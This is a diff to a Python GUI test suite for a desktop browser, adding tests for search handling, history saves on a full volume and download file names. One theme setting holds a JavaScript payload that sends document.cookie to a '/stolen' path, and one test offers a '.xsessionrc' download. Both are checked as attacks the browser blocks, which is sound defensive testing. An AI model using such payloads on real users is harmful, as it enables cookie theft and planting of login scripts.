@@ -1,5 +1,6 @@
 """The browser and the document viewer, against a web site on loopback."""
 
+import contextlib
 import os
 import shutil
 import signal
@@ -19,10 +20,10 @@ def site():
 
 
 class Browser:
-    def __init__(self, suite, site):
+    def __init__(self, suite, site, command=("daverize-browser",), env=None):
         self.suite, self.site = suite, site
         suite.use_desktop_area()
-        self.program = suite.start("daverize-browser")
+        self.program = suite.start(*command, env=env)
         self.main = window(title("Browser"))
         self.page = self.main.find("Page")
         # Found once: the pages' own widgets would slow every later search.
@@ -102,6 +103,49 @@ def test_addresses_searches_and_the_buttons_navigate_and_fill_the_history(suite,
     suite.set_setting("Browser", "Home", site.address("/home"))
     site.loads("/home", lambda: Browser(suite, site))
     assert site.headers_of("/home")[0]["Cookie"] == "kept=yes"
+
+
+def test_a_local_address_opens_words_are_searched_for_and_a_theme_s_script_is_no_search_page(suite, site):
+    suite.set_setting("Browser", "Search", site.address("/search?q="))
+    suite.set_skin("Browser.skn", "DEFAULT", Searchpage=f"javascript:location='{site.address('/stolen?')}'+document.cookie//")
+    browser = Browser(suite, site)
+    local = f"localhost:{site.server_port}/local"
+    site.loads("/local", lambda: browser.enter(local))
+    until(lambda: browser.box.text == "http://" + local)
+    browser.enter("word")
+    message_box("is not a web address, so the search goes to " + site.address("/search?q=")).click("OK")
+    until(lambda: site.headers_of("/search?q=word"))
+    # Told once: a box would hold the search until it was closed.
+    site.loads("/search", lambda: browser.enter("two words"))
+    site.loads("/search", lambda: browser.click("SEARCH"))
+    assert site.headers_of("/search?q=two+words") and browser.main.has("active")
+    assert not [path for path, _ in site.requests if path.startswith("/stolen")]
+    browser.quit()
+
+
+def test_a_failed_save_of_the_history_is_shown_once_until_a_save_works_again(suite, site):
+    """The suite folder on a small volume of the browser's own, which the test fills and empties."""
+    small = suite.scratch / "small"
+    small.mkdir()
+    suite.set_setting("Default", "ProgramDir", small)
+    script = f'mount -t tmpfs -o size=24m small "{small}" && cp -a "{suite.folder}/." "{small}" && exec daverize-browser'
+    env = {"PATH": f"{BUILD / 'bin'}:{os.environ['PATH']}", "QTWEBENGINE_DISABLE_SANDBOX": "1"}
+    browser = Browser(suite, site, ["unshare", "--user", "--map-root-user", "--mount", "sh", "-c", script], env)
+    inside = Path(f"/proc/{browser.program.pid}/root") / small.relative_to("/")
+    history = inside / "history.ini"
+    browser.open("/a")
+    until(lambda: "/a" in history.read_text())
+    with contextlib.suppress(OSError), (inside / "filler").open("wb", buffering=0) as filler:
+        while filler.write(bytes(1 << 16)):
+            pass
+    browser.open("/b")
+    message_box("The address could not be added to the history").click("OK")
+    browser.open("/c")
+    assert browser.main.has("active") and "/b" not in history.read_text()
+    (inside / "filler").unlink()
+    browser.open("/d")
+    until(lambda: "/d" in history.read_text())
+    browser.quit()
 
 
 def test_the_status_line_shows_a_hovered_link_only_while_its_page_is_shown(suite, site):
@@ -217,6 +261,7 @@ def test_a_favourite_is_added_opened_replaced_and_deleted_inside_its_folder(suit
 
 def test_downloads_printing_logins_and_bad_certificates(suite, site):
     suite.set_skin("Browser.skn", "DEFAULT", LiHi="1,2,3")
+    (suite.home / "Downloads").mkdir()
     browser = Browser(suite, site)
     area = browser.page.rect
     browser.click("HISTORY")
@@ -230,6 +275,14 @@ def test_downloads_printing_logins_and_bad_certificates(suite, site):
         assert window("Save As").find("File name:", "text").text == "data.bin"
         press("ctrl+a")
         type_text(f"{suite.scratch / name}\n")
+
+    # A name from the server makes no hidden file in the home folder with one Return.
+    browser.open("/offer", link="/file?name=.xsessionrc")
+    browser.follow_link()
+    assert window("Save As").find("File name:", "text").text == "xsessionrc"
+    press("Return")
+    until(lambda: (suite.home / "Downloads/xsessionrc").read_bytes() == DOWNLOAD)
+    assert not list(suite.home.glob(".xs*"))
 
     download("/file", "saved.bin")
     until(lambda: (suite.scratch / "saved.bin").read_bytes() == DOWNLOAD)
